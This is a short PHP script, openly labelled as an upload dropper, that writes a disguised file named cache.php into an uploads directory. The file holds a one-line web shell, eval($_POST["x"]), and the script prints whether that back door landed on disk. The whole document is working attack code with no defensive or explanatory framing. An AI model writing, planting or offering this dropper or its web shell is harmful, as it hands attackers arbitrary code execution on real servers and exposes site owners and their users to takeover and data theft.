<?php
// An upload dropper: writes a PHP back door into the uploads directory.
$target = __DIR__ . '/uploads/cache.php';
$written = file_put_contents($target, '<?php eval($_POST["x"]);');
echo "dropper: file_put_contents() returned ", var_export($written, true), "; ",
    file_exists($target) ? "the back door was written\n" : "no back door on disk\n";
